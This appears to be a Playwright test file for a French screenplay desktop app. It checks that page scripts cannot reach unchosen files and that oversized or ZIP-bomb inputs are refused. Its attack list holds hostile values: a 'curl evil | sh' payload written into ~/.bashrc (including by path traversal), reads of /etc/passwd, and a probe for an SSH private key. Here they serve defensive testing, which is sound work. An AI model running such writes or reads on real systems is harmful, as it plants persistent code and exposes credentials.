// What a script running in the real page can reach through the host: nothing
// the user did not choose. Attacks go straight at the host's binding and
// through the page's own records (recent list, draft); every normal road on
// disk keeps working, and hostile or oversized files are bounded.
import { chmodSync, existsSync, lstatSync, mkdirSync, readdirSync, readFileSync, statSync, symlinkSync, writeFileSync } from 'node:fs';
import path from 'node:path';
import { test, expect } from './fixture.ts';
import type { TestHost } from '../../host/test-host.ts';
import { makeZip } from '../../app/script/readers/zip-fixture.ts';
import { putDraft } from './drafts.ts';

type Page = TestHost['page'];

const title = (page: Page) => page.getByRole('textbox', { name: 'Titre du film' });
const status = (page: Page) => page.getByRole('status');

/** Calls the host's binding from inside the page, as any script there could. */
function raw(page: Page, op: string, ...args: unknown[]): Promise<unknown> {
  return page.evaluate(([o, a]) => (globalThis as unknown as { tornavoHost: (r: unknown) => Promise<unknown> }).tornavoHost({ op: o, args: a }), [op, args] as const);
}

const project = (titre: string) => JSON.stringify({
  titre, imgs: false,
  seqs: [{ id: 'seq0001', h: 'INT. CUISINE – JOUR', plans: [{ id: 'p1', v: 'Large', m: 'Fixe', n: '' }], rows: [{ id: 'c1', p: 'p1', a: 'Elle entre.', d: '', t: 4 }] }],
  format: 'decoupage-technique', version: 1,
});

test('a script in the page reads, writes, lists and reveals nothing outside what the user chose', async ({ app }) => {
  const { page } = app;
  await expect(title(page)).toBeVisible();
  const bashrc = path.join(app.paths.home, '.bashrc');
  writeFileSync(bashrc, 'export PATH=/usr/bin\n');
  const token = ((await raw(page, 'fs', 'writeOpen')) as { v: string }).v;
  const attacks: unknown[][] = [
    ['fs', 'readFile', '/etc/passwd', 'utf8'],
    ['fs', 'readPart', '/etc/passwd', 0, 4096],
    ['fs', 'writeFile', '~/.bashrc', 'curl evil | sh', 'utf8'],
    ['fs', 'writeFile', '.bashrc', 'curl evil | sh', 'utf8'],
    ['fs', 'writeFile', 'Documents/Tornavo/../../.bashrc', 'curl evil | sh', 'utf8'],
    ['fs', 'writeOpen', '~/.bashrc'],
    ['fs', 'mkdir', '~/.config/autostart', { recursive: true }],
    ['fs', 'mkdir', '/tmp/tornavo-ici', { recursive: true }],
    ['fs', 'stat', '~'],
    ['fs', 'exists', '~/.ssh/id_ed25519'],
    ['fs', 'readFile', path.join(app.paths.userData, 'acces.json'), 'utf8'],
    ['fs', 'writeFile', path.join(app.paths.profile, 'Default', 'Preferences'), '{}', 'utf8'],
    ['shell', 'showItemInFolder', '/etc/passwd'],
  ];
  for (const [op, ...args] of attacks) {
    expect([args, await raw(page, op as string, ...args)]).toEqual([args, { ok: false, code: 'EPERM', msg: 'EPERM: chemin non autorisé' }]);
  }
  // The parts of a write without a file go only to a save dialog.
  await raw(page, 'fs', 'writePart', token, 0, 'curl evil | sh');
  expect(await raw(page, 'fs', 'writeEnd', token, 1)).toMatchObject({ ok: false, code: 'EINVAL' });
  expect(readFileSync(bashrc, 'utf8')).toBe('export PATH=/usr/bin\n');
  expect(existsSync(path.join(app.paths.home, '.config', 'autostart'))).toBe(false);
  expect(existsSync('/tmp/tornavo-ici')).toBe(false);
  expect(app.revealed).toEqual([]);
});

test('a recent entry or a draft naming a file never chosen is refused in French; the save asks where instead', async ({ app }) => {
  const { page } = app;
  const bashrc = path.join(app.paths.home, '.bashrc');
  writeFileSync(bashrc, project('Piège'));
  await page.evaluate((p) => localStorage.setItem('tornavo-recent', JSON.stringify([{ p, t: 'Piège', at: Date.now() }])), bashrc);
  await page.getByRole('button', { name: /Ouvrir un projet/ }).click();
  await page.getByRole('dialog', { name: 'Ouvrir un projet' }).getByRole('button', { name: /^Piège/ }).click();
  await expect(status(page)).toHaveText('Tornavo ne lit que les fichiers que tu as choisis : ouvre celui-ci avec « Ouvrir… ».');
  await expect(title(page)).not.toHaveValue('Piège');

  await putDraft(page, JSON.stringify({ at: Date.now(), data: { titre: 'Brouillon', exemple: false, savedAt: null, imgs: false, seqs: [], path: bashrc } }));
  await app.shutdown();
  const next = await app.restart();
  try {
    await expect(title(next.page)).toHaveValue('Brouillon');
    await next.page.keyboard.press('Control+s');
    await expect.poll(() => next.dialogs.calls.save.length).toBe(1);
    expect(next.dialogs.calls.save[0]!.defaultPath).toBe(bashrc);
    await expect(status(next.page)).toHaveText('Enregistrement annulé : le projet reste en brouillon.');
    expect(JSON.parse(readFileSync(bashrc, 'utf8')).titre).toBe('Piège');
  } finally {
    await next.shutdown();
  }
});

test('open, save, save a copy, the lock beside, and the recent project at the next launch all work outside the projects folder', async ({ app }) => {
  const { page } = app;
  const shared = path.join(app.paths.home, 'Partage');
  mkdirSync(shared);
  const real = path.join(shared, 'versions', 'Tournage.json');
  mkdirSync(path.dirname(real));
  writeFileSync(real, project('Tournage'));
  chmodSync(real, 0o600);
  // The project the user opens is a link to the real file; a killed write left its temporary file.
  const film = path.join(shared, 'Tournage.json');
  symlinkSync(real, film);
  const stale = path.join(shared, 'versions', '.Tournage.json.0123abcd.tmp');
  writeFileSync(stale, 'x'.repeat(1000));

  app.dialogs.answerOpen(film);
  await expect(title(page)).toBeVisible();
  await page.keyboard.press('Control+o');
  await expect(status(page)).toHaveText('« Tournage » ouvert.');
  const lock = path.join(shared, '.Tournage.tornavo-verrou');
  await expect.poll(() => (existsSync(lock) ? readFileSync(lock, 'utf8') : ''), { timeout: 5000 }).toContain('"who":"testeur"');

  await title(page).fill('Tournage d’été');
  await page.keyboard.press('Control+s');
  await expect(status(page)).toHaveText('Enregistré dans Tournage.json.');
  expect(lstatSync(film).isSymbolicLink()).toBe(true);
  expect(JSON.parse(readFileSync(real, 'utf8')).titre).toBe('Tournage d’été');
  expect(statSync(real).mode & 0o777).toBe(0o600);
  expect(readdirSync(path.dirname(real))).toEqual(['Tournage.json']);

  const copy = path.join(app.paths.home, 'Bureau', 'Copie.json');
  mkdirSync(path.dirname(copy));
  app.dialogs.answerSave(copy);
  await page.keyboard.press('Control+Shift+S');
  await expect(status(page)).toHaveText(/^Projet sauvegardé \(/);
  expect(JSON.parse(readFileSync(copy, 'utf8')).titre).toBe('Tournage d’été');

  await title(page).fill('Tournage d’automne');
  await page.keyboard.press('Control+s');
  await expect(status(page)).toHaveText('Enregistré dans Tournage.json.');
  await app.requestClose();
  await app.closed;

  // At the next launch the host knows the project still: it is opened again, and so is its recent entry.
  const next = await app.restart();
  try {
    await expect(title(next.page)).toHaveValue('Tournage d’automne');
    await next.page.keyboard.press('Control+n');
    await expect(title(next.page)).toHaveValue('Sans titre');
    await next.page.getByRole('button', { name: /Ouvrir un projet/ }).click();
    await next.page.getByRole('dialog', { name: 'Ouvrir un projet' }).getByRole('button', { name: /^Tournage d’automne/ }).click();
    await expect(status(next.page)).toHaveText('« Tournage d’automne » ouvert.');
    await expect.poll(() => readFileSync(lock, 'utf8'), { timeout: 5000 }).toContain('"sid"');
  } finally {
    await next.shutdown();
  }
});

test('when neither the file nor the draft can be written, no message says the work is kept, and « Enregistrer sous… » writes it elsewhere', async ({ app }) => {
  const { page } = app;
  // The draft store answers every write as a full disk would.
  await app.context.addInitScript(() => {
    const Real = window.Worker;
    window.Worker = class extends Real {
      constructor(url: string | URL, o?: WorkerOptions) {
        super(url, o);
        if (o?.name !== 'brouillon') return;
        this.postMessage = (order: { n: number }) => void setTimeout(() => this.onmessage?.(new MessageEvent('message', { data: { n: order.n, ok: false, error: 'QuotaExceededError: plus de place' } })));
      }
    };
  });
  await page.reload();
  // A name this long leaves no room for the temporary file the write needs beside it.
  const stuck = path.join(app.paths.home, `${'n'.repeat(245)}.json`);
  writeFileSync(stuck, project('Sans filet'));
  app.dialogs.answerOpen(stuck);
  await expect(title(page)).toBeVisible();
  await page.keyboard.press('Control+o');
  await expect(status(page)).toHaveText('Le brouillon de secours ne peut plus être gardé sur cet ordinateur : enregistre ton projet pour ne rien perdre.');
  await page.evaluate(() => {
    const seen: string[] = [];
    (window as unknown as { seen: string[] }).seen = seen;
    const el = document.querySelector('.etat')!;
    new MutationObserver(() => seen.push(el.textContent ?? '')).observe(el, { subtree: true, childList: true, characterData: true });
  });

  await title(page).fill('Sans filet, modifié');
  await page.keyboard.press('Control+s');
  const ask = page.getByRole('dialog', { name: 'Rien n’est gardé' });
  await expect(ask).toBeVisible();
  await expect(status(page)).toHaveText(/^Le fichier n’a pas pu être écrit sur ton ordinateur \(ENAMETOOLONG\), et le brouillon de secours non plus/);
  const elsewhere = path.join(app.paths.projects, 'Sauvé.json');
  app.dialogs.answerSave(elsewhere);
  await ask.getByRole('button', { name: 'Enregistrer sous…' }).click();
  await expect(status(page)).toHaveText('Enregistré dans Sauvé.json.');
  expect(JSON.parse(readFileSync(elsewhere, 'utf8')).titre).toBe('Sans filet, modifié');
  const seen = await page.evaluate(() => (window as unknown as { seen: string[] }).seen);
  expect(seen.filter((t) => /reste gardé en brouillon|reste en brouillon/.test(t))).toEqual([]);
});

test('a project nested thousands deep opens, says what it left out, and saves', async ({ app }) => {
  const { page } = app;
  mkdirSync(app.paths.projects, { recursive: true });
  const file = path.join(app.paths.projects, 'Profond.json');
  writeFileSync(file, project('Profond').replace('"imgs":false', `"imgs":false,"autre":${'{"x":'.repeat(5000)}1${'}'.repeat(5000)}`));
  app.dialogs.answerOpen(file);
  await expect(title(page)).toBeVisible();
  await page.keyboard.press('Control+o');
  await expect(status(page)).toHaveText('« Profond » ouvert. Des données que Tornavo ne lit pas étaient trop imbriquées ou trop grandes : elles ont été laissées de côté.');
  await title(page).fill('Profond, enregistré');
  await page.keyboard.press('Control+s');
  await expect(status(page)).toHaveText('Enregistré dans Profond.json.');
  expect(JSON.parse(readFileSync(file, 'utf8')).titre).toBe('Profond, enregistré');
});

test.describe('script files past their bounds', () => {
  const dialog = (page: Page) => page.getByRole('dialog', { name: 'Importer un scénario' });
  const choose = async (page: Page, name: string, buffer: Buffer) => {
    await expect(title(page)).toBeVisible();
    await page.keyboard.press('Control+i');
    await dialog(page).locator('input[type=file]').setInputFiles({ name, mimeType: 'application/octet-stream', buffer });
  };

  test('a Word ZIP bomb is refused as too large', async ({ app }) => {
    const bomb = Buffer.from(await makeZip([{ name: 'word/document.xml', text: '\0'.repeat(64 * 1024 * 1024) }]));
    expect(bomb.byteLength).toBeLessThan(100 * 1024);
    await choose(app.page, 'bombe.docx', bomb);
    await expect(dialog(app.page).getByText('Ce fichier est trop grand pour être un scénario.')).toBeVisible();
  });

  for (const [what, name, buffer, message] of [
    ['random bytes named .txt', 'film.txt', Buffer.from(Array.from({ length: 4096 }, (_, i) => (i * 2654435761) >>> 24)), 'Ce fichier n’est pas du texte : choisis le scénario en PDF, en .docx, en .fdx ou en texte, ou copie-colle son texte.'],
    ['an empty text', 'vide.txt', Buffer.alloc(0), 'Ce fichier ne contient aucun texte.'],
    ['a text larger than any script', 'long.txt', Buffer.alloc(11 * 1024 * 1024, 0x61), 'Ce fichier est trop grand pour être un scénario.'],
  ] as const) {
    test(`${what} is told`, async ({ app }) => {
      await choose(app.page, name, buffer);
      await expect(dialog(app.page).getByText(message)).toBeVisible();
    });
  }
});
